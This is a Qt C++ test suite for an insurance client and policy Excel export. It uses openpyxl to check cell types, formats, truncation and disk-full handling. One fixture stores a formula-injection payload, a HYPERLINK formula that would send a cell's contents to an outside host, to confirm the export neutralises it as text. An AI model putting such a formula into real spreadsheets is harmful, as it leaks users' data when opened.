// The workbook read back by a second reader (openpyxl): what a spreadsheet shows in each cell.
#include "datos/almacen.h"
#include "disco_pequeno.h"
#include "entorno_prueba.h"
#include "seguros/exportar.h"
#include "seguros/libro_excel.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTest>

namespace {

const char* const kLector = R"(
import json, sys, openpyxl
libro = openpyxl.load_workbook(sys.argv[1])
hojas = []
for h in libro.worksheets:
    filas = []
    for fila in h.iter_rows():
        filas.append([[c.data_type, '' if c.value is None else str(c.value), c.number_format] for c in fila])
    hojas.append({'nombre': h.title, 'fijo': h.freeze_panes, 'filtro': h.auto_filter.ref,
                  'negrita': all(c.font.b for c in h[1]),
                  'anchos': [h.column_dimensions[openpyxl.utils.get_column_letter(i + 1)].width
                             for i in range(h.max_column)],
                  'filas': filas})
print(json.dumps(hojas))
)";

const QString kPython = QStringLiteral("/usr/bin/python3");

// The sheets as openpyxl reads them; an empty array when it could not.
QJsonArray leerLibro(const QString& ruta) {
    QProcess p;
    p.start(kPython, {QStringLiteral("-c"), QString::fromUtf8(kLector), ruta});
    // waitForFinished is false both when the interpreter cannot start and when the minute runs
    // out.
    if (!p.waitForFinished(60000) || p.exitCode() != 0) {
        qWarning().noquote() << p.readAllStandardError();
        return {};
    }
    // Output that is not valid JSON also ends as an empty array, because fromJson then gives a
    // null document.
    return QJsonDocument::fromJson(p.readAllStandardOutput()).array();
}

// Runs the import for real with the same interpreter that leerLibro uses, so a Python without the
// module counts as no reader.
bool hayLector() {
    QProcess p;
    p.start(kPython, {QStringLiteral("-c"), QStringLiteral("import openpyxl")});
    return p.waitForFinished(30000) && p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0;
}

// The cell of `hoja` under the column titled `titulo`, in data row `fila` (1: the first).
QJsonArray celda(const QJsonObject& hoja, const QString& titulo, int fila) {
    // Row 0 is the header, which is why `fila` can index the array directly. For example, "CP"
    // with fila 1 on the clients sheet gives ["s", "08001", "@"].
    const QJsonArray filas = hoja[QStringLiteral("filas")].toArray();
    const QJsonArray cabecera = filas.at(0).toArray();
    for (qsizetype c = 0; c < cabecera.size(); ++c)
        if (cabecera.at(c).toArray().at(1).toString() == titulo)
            return filas.at(fila).toArray().at(c).toArray();
    // An unknown title gives an empty array; celdas() notices it by checking for three elements.
    return {};
}

} // namespace

// initTestCase() fills the store, exports once and keeps the parsed sheets in m_hojas; hojas(),
// celdas() and textoEnorme() only read that copy. The last two slots write to disk again. Qt Test
// runs slots in declaration order, and the final one removes the exported workbook, so a new test
// that needs the file at m_ruta belongs before it.
class TestLibroExcel : public QObject {
    Q_OBJECT

    QJsonArray m_hojas;
    // Created in initTestCase() after the reader check and kept until cleanupTestCase(), since
    // later slots still use the store and the documents folder.
    std::unique_ptr<EntornoPrueba> m_entorno;
    QString m_ruta;

private slots:
    void initTestCase() {
        // A skip here makes Qt Test skip every test slot of the class.
        if (!hayLector()) QSKIP("python3-openpyxl no está instalado");
        // The fixed day decides the expected file names and the next renewal date below.
        m_entorno = std::make_unique<EntornoPrueba>(); // today 2025-03-07
        Almacen& a = Almacen::yo();
        // Values that a spreadsheet guessing types would spoil: leading zeros, a plus sign, a
        // 24-character IBAN. fechaCarnet is deliberately not in year-month-day order. In notas the
        // hex escape ends at the "u", which is no hex digit; a letter from a to f there would be
        // swallowed by the escape.
        const RegistroPtr ana = a.guardar("cliente", json::object{{"nombre", "Ana"},
                                                                  {"apellidos", "Pérez"},
                                                                  {"dni", "00012345Z"},
                                                                  {"telefono", "+34 600 111 222"},
                                                                  {"movil", "0034600111222"},
                                                                  {"cp", "08001"},
                                                                  {"fechaNacimiento", "1980-02-03"},
                                                                  {"fechaCarnet", "03/02/1999"},
                                                                  {"iban", "ES7620770024003102575766"},
                                                                  {"notas", "línea\x01uno\nlínea dos"}});
        // Data row 2 of the clients sheet: a name that looks like a formula, and a profession of
        // 40,000 letters, more than a cell can hold.
        a.guardar("cliente", json::object{{"nombre", "=HYPERLINK(\"http://x?d=\"&D2)"},
                                          {"profesion", QString(40000, QLatin1Char('x')).toStdString()}});
        a.guardar("poliza", json::object{{"clienteId", aJ(ana->id)},
                                         {"numero", "001234"},
                                         {"efecto", "2024-03-20"},
                                         {"vencimiento", "2024-03-20"},
                                         {"renovacion", "Anual"},
                                         {"prima", 350.5}});
        // The same field as text: "1.234,50" is an amount in Spanish notation, while "a consultar"
        // in the next policy is none.
        a.guardar("poliza", json::object{{"clienteId", aJ(ana->id)}, {"numero", "2"}, {"prima", "1.234,50"}});
        a.guardar("poliza",
                  json::object{{"clienteId", aJ(ana->id)}, {"numero", "3"}, {"prima", "a consultar"}});
        QDir().mkpath(carpetaDocumentos());
        const ResultadoExportacion r = escribirExportacion(prepararExportacion(), true);
        QVERIFY2(r.ok(), qPrintable(r.error));
        m_ruta = r.rutaLibro;
        QCOMPARE(m_ruta, carpetaDocumentos() + QDir::separator() + "cartera_2025-03-07.xlsx");
        m_hojas = leerLibro(m_ruta);
        // Also catches a failed read, which leaves the array with size 0.
        QCOMPARE(m_hojas.size(), 2);
    }
    void cleanupTestCase() { m_entorno.reset(); }

    // Both sheets: the same titles as the text files, a bold header that stays in view, a filter
    // over every row and column, and columns that fit what they hold.
    void hojas() {
        const QJsonObject clientes = m_hojas.at(0).toObject();
        const QJsonObject seguros = m_hojas.at(1).toObject();
        QCOMPARE(clientes["nombre"].toString(), "Clientes");
        QCOMPARE(seguros["nombre"].toString(), "Seguros");
        const QDate hoy(2025, 3, 7);
        // The tables are built again from the store, so this holds only while no earlier slot
        // saves further records. Naming std::pair in the first element lets the type of the list
        // be deduced for the second.
        for (const auto& [hoja, tabla] :
             {std::pair{clientes, tablaClientes()}, {seguros, tablaSeguros(hoy)}}) {
            QStringList titulos;
            for (const QJsonValue& c : hoja["filas"].toArray().at(0).toArray())
                titulos << c.toArray().at(1).toString();
            QCOMPARE(titulos, tabla.titulos);
            QCOMPARE(hoja["filas"].toArray().size(), tabla.filas.size() + 1);
            // Freezing at A2 keeps what lies above row 2 in view, that is, the header.
            QCOMPARE(hoja["fijo"].toString(), "A2");
            QVERIFY(hoja["negrita"].toBool());
        }
        // P is the 16th column and row 3 the second client; S4 below is the 19th column and the
        // third policy. A new column or a new record in initTestCase() moves these corners.
        QCOMPARE(clientes["filtro"].toString(), "A1:P3");
        QCOMPARE(seguros["filtro"].toString(), "A1:S4");
        const QJsonArray anchos = clientes["anchos"].toArray();
        // Indexes count from 0, so 13 is column N. These three checks depend on the column order.
        QVERIFY(anchos.at(13).toDouble() >= 24); // the IBAN, whole
        QVERIFY(anchos.at(14).toDouble() <= 60); // a huge text does not push the rest away
        QVERIFY(anchos.at(2).toDouble() >= 8);   // an empty column still shows its title
    }

    void celdas_data() {
        QTest::addColumn<int>("hoja");
        QTest::addColumn<QString>("titulo");
        QTest::addColumn<int>("fila");
        QTest::addColumn<QString>("tipo"); // openpyxl's: s text, n number, d date
        QTest::addColumn<QString>("valor");
        QTest::addColumn<QString>("formato");
        // "@" is the spreadsheet's text format; together with type "s" it shows that the zeros are
        // kept as characters.
        QTest::newRow("DNI con ceros") << 0 << "DNI" << 1 << "s"
                                       << "00012345Z"
                                       << "@";
        QTest::newRow("teléfono con prefijo") << 0 << "Teléfono" << 1 << "s"
                                              << "+34 600 111 222"
                                              << "@";
        QTest::newRow("móvil con ceros") << 0 << "Móvil" << 1 << "s"
                                         << "0034600111222"
                                         << "@";
        QTest::newRow("código postal") << 0 << "CP" << 1 << "s"
                                       << "08001"
                                       << "@";
        QTest::newRow("IBAN") << 0 << "IBAN" << 1 << "s"
                              << "ES7620770024003102575766"
                              << "@";
        QTest::newRow("nacimiento") << 0 << "Nacimiento" << 1 << "d"
                                    << "1980-02-03 00:00:00"
                                    << "dd/mm/yyyy";
        // The slashed date is not read as a day, so it stays exactly as it was typed.
        QTest::newRow("fecha que no es fecha") << 0 << "Carné" << 1 << "s"
                                               << "03/02/1999"
                                               << "@";
        // The character \x01 is not allowed in XML 1.0 and is dropped, which joins "línea" and
        // "uno"; the line break is kept.
        QTest::newRow("control fuera, saltos dentro") << 0 << "Observaciones" << 1 << "s"
                                                      << "líneauno\nlínea dos"
                                                      << "@";
        // openpyxl gives type "f" to a formula, so "s" proves that nothing would be calculated on
        // opening.
        QTest::newRow("una fórmula es texto") << 0 << "Nombre" << 2 << "s"
                                              << "=HYPERLINK(\"http://x?d=\"&D2)"
                                              << "@";
        // openpyxl reports a cell without a value as "n"; "General" shows it was given no format
        // of its own.
        QTest::newRow("vacía") << 0 << "Tipo" << 1 << "n"
                               << ""
                               << "General";
        QTest::newRow("número de póliza") << 1 << "Póliza" << 1 << "s"
                                          << "001234"
                                          << "@";
        QTest::newRow("efecto") << 1 << "Efecto" << 1 << "d"
                                << "2024-03-20 00:00:00"
                                << "dd/mm/yyyy";
        // An annual policy in force since 2024-03-20, seen on 2025-03-07, next renews on
        // 2025-03-20.
        QTest::newRow("próxima renovación") << 1 << "Próxima renovación" << 1 << "d"
                                            << "2025-03-20 00:00:00"
                                            << "dd/mm/yyyy";
        QTest::newRow("prima numérica") << 1 << "Prima" << 1 << "n"
                                        << "350.5"
                                        << "#,##0.00\\ \"€\"";
        QTest::newRow("prima con miles") << 1 << "Prima" << 2 << "n"
                                         << "1234.5"
                                         << "#,##0.00\\ \"€\"";
        QTest::newRow("prima que no es importe") << 1 << "Prima" << 3 << "s"
                                                 << "a consultar"
                                                 << "@";
        // The name comes from the client record that clienteId points to, surname first.
        QTest::newRow("cliente") << 1 << "Cliente" << 1 << "s"
                                 << "Pérez, Ana"
                                 << "@";
    }
    void celdas() {
        QFETCH(int, hoja);
        QFETCH(QString, titulo);
        QFETCH(int, fila);
        QFETCH(QString, tipo);
        QFETCH(QString, valor);
        QFETCH(QString, formato);
        const QJsonArray c = celda(m_hojas.at(hoja).toObject(), titulo, fila);
        QCOMPARE(c.size(), 3);
        QCOMPARE(c.at(0).toString(), tipo);
        QCOMPARE(c.at(1).toString(), valor);
        QCOMPARE(c.at(2).toString(), formato);
    }

    // A cell holds at most 32,767 characters: a longer text is cut there, not lost with the file.
    void textoEnorme() {
        const QJsonArray c = celda(m_hojas.at(0).toObject(), "Profesión", 2);
        // Comparing the whole string, not just its length, also rules out an ellipsis or other
        // mark at the cut.
        QCOMPARE(c.at(1).toString(), QString(kMaximoCelda, QLatin1Char('x')));
    }

    // A full disk: the workbook of the day before stays whole, and the failure is said.
    void discoLleno() {
        const QString docs = carpetaDocumentos();
        DiscoPequeno disco(docs);
        if (!disco.ok()) QSKIP(qPrintable(disco.motivo()));
        const DatosExportacion d = prepararExportacion();
        const QString ruta = docs + "/cartera_2025-03-07.xlsx";
        // Writes the workbook alone, without the text files, while there is still room; its bytes
        // are the reference for the comparison below.
        QVERIFY(escribirLibro(ruta, {&d.clientes, &d.seguros}));
        QFile f(ruta);
        QVERIFY(f.open(QIODevice::ReadOnly));
        const QByteArray antes = f.readAll();
        f.close();
        QVERIFY(disco.llenar());
        QString motivo;
        QVERIFY(!escribirLibro(ruta, {&d.clientes, &d.seguros}, &motivo));
        QVERIFY2(motivo.contains("disco lleno"), qPrintable(motivo));
        // Opening again by name reads whatever file now stands at that path, from its start.
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), antes);
        // Hidden files are listed too, so a half-written temporary file left beside the workbook
        // would fail here.
        QCOMPARE(QDir(docs).entryList(QDir::Files | QDir::Hidden),
                 QStringList{".relleno"} << "cartera_2025-03-07.xlsx");
    }

    // The workbook cannot be written (a folder stands in its place): the text files are there,
    // the error names the workbook, and no path is claimed.
    void libroQueNoSePuedeEscribir() {
        const QString docs = carpetaDocumentos();
        QVERIFY(QFile::remove(m_ruta));
        // A folder at the path stops the write even for root, whom file permissions would not
        // stop.
        QVERIFY(QDir().mkpath(m_ruta));
        const ResultadoExportacion r = escribirExportacion(prepararExportacion(), true);
        QVERIFY(!r.ok());
        QVERIFY(r.rutaLibro.isEmpty());
        QVERIFY2(r.error.contains("cartera_2025-03-07.xlsx"), qPrintable(r.error));
        QVERIFY(QFileInfo(m_ruta).isDir());
        QVERIFY(QFileInfo::exists(docs + "/clientes_2025-03-07.csv"));
        // rmdir succeeds only on an empty folder, so this also checks that the failed export left
        // nothing inside.
        QVERIFY(QDir().rmdir(m_ruta));
    }
};

// The tests need an event loop and processes but no display, so a core application is enough.
QTEST_GUILESS_MAIN(TestLibroExcel)
#include "test_libro_excel.moc"
